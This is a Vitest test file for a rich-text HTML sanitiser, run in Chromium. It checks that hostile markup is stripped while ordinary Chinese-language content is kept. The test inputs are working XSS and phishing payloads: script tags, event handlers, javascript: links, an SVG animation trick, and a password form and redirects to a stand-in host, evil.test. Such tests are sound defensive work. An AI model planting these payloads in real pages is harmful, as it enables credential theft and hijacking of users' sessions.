// @vitest-environment node
// The sanitiser leans on the browser's own parser, which the test DOM does not match (it hands
// hostile markup back nearly whole), so the fragments are sanitised in Chromium.
import { fileURLToPath } from 'node:url'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build, type Rolldown } from 'vite'
import { chromium, type Browser, type Page } from '@playwright/test'
import { findChromium } from '../../../bench/chromium'
import { sanitizeHtml } from './sanitize'

let browser: Browser
let page: Page

beforeAll(async () => {
  const bundle = (await build({
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': fileURLToPath(new URL('../..', import.meta.url)) } },
    build: { write: false, minify: false, lib: { entry: fileURLToPath(new URL('./sanitize.ts', import.meta.url)), formats: ['iife'], name: 'richText' } },
  })) as Rolldown.RolldownOutput[]
  browser = await chromium.launch({ executablePath: findChromium() })
  page = await browser.newPage()
  await page.setContent('<!doctype html><html><head></head><body></body></html>')
  await page.addScriptTag({ content: bundle[0].output[0].code })
})

afterAll(async () => {
  await browser?.close()
})

const sanitized = (html: string) => page.evaluate((h) => (window as unknown as { richText: { sanitizeHtml(h: string): string } }).richText.sanitizeHtml(h), html)

describe('rich-text sanitiser', () => {
  it.each([
    ['a script', '<p>你好</p><script>alert(1)</script>', '<p>你好</p>'],
    ['an event handler', '<img src="/static/a.png" onerror="alert(1)" onload="alert(2)">', '<img src="/static/a.png">'],
    ['a script link', '<a href="javascript:alert(1)">点这里</a><a href=" JaVaScRiPt:alert(1)">再点</a>', '<a>点这里</a><a>再点</a>'],
    ['an svg animation setting a script link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>点</text></a></svg>', ''],
    ['a style element hiding the page', '<p>正文</p><style>.van-cell{display:none!important}</style>', '<p>正文</p>'],
    ['a fixed overlay over the whole screen', '<div style="position:fixed;inset:0;z-index:99999" class="van-overlay">盖住</div>', '<div>盖住</div>'],
    ['a password form', '<form action="https://evil.test/steal"><label>密码<input type="password" name="pwd"></label><button>登录</button></form>', '密码登录'],
    ['a frame with its own document', '<iframe srcdoc="&lt;script&gt;top.location=&quot;https://evil.test/&quot;&lt;/script&gt;"></iframe>', ''],
    ['a meta refresh', '<p>稍等</p><meta http-equiv="refresh" content="0;url=https://evil.test/">', '<p>稍等</p>'],
    ['a base address', '<a href="/help">帮助</a><base href="https://evil.test/">', '<a href="/help" target="_blank" rel="noopener noreferrer">帮助</a>'],
    ['a linked style sheet and embedded objects', '<p>看</p><link rel="stylesheet" href="https://evil.test/x.css"><object data="https://evil.test/x"></object><embed src="https://evil.test/y">', '<p>看</p>'],
    ['media that plays on its own', '<video src="/static/a.mp4" autoplay controls></video><audio src="/static/a.mp3" autoplay></audio>', '<video src="/static/a.mp4" controls=""></video><audio src="/static/a.mp3"></audio>'],
  ])('%s is taken out', async (_, hostile, survives) => {
    expect(await sanitized(hostile)).toBe(survives)
  })

  it.each([
    '<h3>第一条</h3><p>家长<strong>须知</strong>与<em>说明</em><br>第二行</p>',
    '<ul><li>听</li><li>说</li></ul><ol><li>读</li></ol>',
    '<p><img src="https://cdn.example.org/a.png" alt="课堂照片" width="300"></p>',
    '<table><tbody><tr><th>课时</th><td>25 分钟</td></tr></tbody></table>',
  ])('the markup of real content stays as it is: %s', async (html) => {
    expect(await sanitized(html)).toBe(html)
  })

  it('ids and names are prefixed, so that none shadows a global of the window or a property of the document', async () => {
    expect(await sanitized('<p id="app">一</p><a id="__pages">二</a><img name="cookie" src="/static/a.png">')).toBe(
      '<p id="user-content-app">一</p><a id="user-content-__pages">二</a><img src="/static/a.png" name="user-content-cookie">',
    )
  })

  it('a link keeps its address, opens apart from the application and gives the opened page no hold on it', async () => {
    expect(await sanitized('<a href="https://example.org/help" target="_blank">帮助</a>')).toBe('<a href="https://example.org/help" target="_blank" rel="noopener noreferrer">帮助</a>')
    expect(await sanitized('<a href="https://example.org/a" rel="opener" target="_top">a</a>')).toBe('<a href="https://example.org/a" rel="noopener noreferrer" target="_blank">a</a>')
  })

  it('with no DOM to sanitise in, a fragment is shown as plain text', () => {
    expect(sanitizeHtml('<b onclick="x()">粗</b>')).toBe('&#60;b onclick=&#34;x()&#34;&#62;粗&#60;/b&#62;')
    expect(sanitizeHtml(null)).toBe('')
  })
})
